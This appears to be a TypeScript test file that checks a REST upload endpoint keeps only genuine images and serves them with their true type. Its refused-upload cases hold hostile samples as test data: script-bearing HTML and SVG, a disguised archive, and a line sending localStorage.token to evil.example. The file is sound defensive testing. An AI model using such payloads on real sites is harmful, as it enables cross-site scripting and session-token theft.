// Uploads over plain REST: only pictures are kept, whatever a file's name or declared type says,
// and a kept file is served as the picture it is.
import { describe, expect, it } from 'vitest';
import { restResponse } from '../support/backend-rest';
import { newCustomer } from './sdk-fixtures';

const bytes = (...parts: (string | number[])[]) =>
  new Uint8Array(parts.flatMap((part) => (typeof part === 'string' ? [...Buffer.from(part, 'latin1')] : part)));
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], 'JFIF', [0xff, 0xd9]);
const GIF = bytes('GIF89a', [1, 0, 1, 0, 0, 0, 0]);

async function upload(name: string, content: Uint8Array<ArrayBuffer>, type: string) {
  const { token } = await newCustomer('upload');
  const response = await restResponse(`/files/${name}`, {
    method: 'POST',
    sessionToken: token,
    file: { bytes: content, type },
  });
  return { status: response.status, body: (await response.json()) as { url?: string; code?: number } };
}

describe('uploads', () => {
  it.each([
    ['a page named as a picture', 'photo.jpg', bytes('<html><script>alert(1)</script></html>'), 'image/jpeg'],
    ['a script', 'app.js', bytes('fetch("https://evil.example/" + localStorage.token)'), 'application/javascript'],
    ['a page', 'index.html', bytes('<!doctype html><script>alert(1)</script>'), 'text/html'],
    ['an archive named as a picture', 'photo.png', bytes('PK', [3, 4, 20, 0, 0, 0]), 'image/png'],
    ['a drawing with a script in it', 'logo.svg', bytes('<svg onload="alert(1)"/>'), 'image/svg+xml'],
    ['a script declared as a picture', 'photo.gif', bytes('alert(1)'), 'image/gif'],
  ])('refuses %s', async (_, name, content, type) => {
    const answer = await upload(name, content, type);
    expect(answer.status).toBe(400);
    expect(answer.body.url).toBeUndefined();
  });

  it.each([
    ['a JPEG', 'photo.jpg', JPEG, 'image/jpeg', 'image/jpeg'],
    ['a GIF declared as a JPEG', 'photo.jpg', GIF, 'image/jpeg', 'image/gif'],
  ])('keeps %s and serves it as the picture it is', async (_, name, content, declared, served) => {
    const answer = await upload(name, content, declared);
    expect(answer.status).toBe(201);
    const file = await fetch(answer.body.url!);
    expect(file.headers.get('content-type')).toBe(served);
    expect(file.headers.get('x-content-type-options')).toBe('nosniff');
    expect(new Uint8Array(await file.arrayBuffer())).toEqual(content);
  });
});
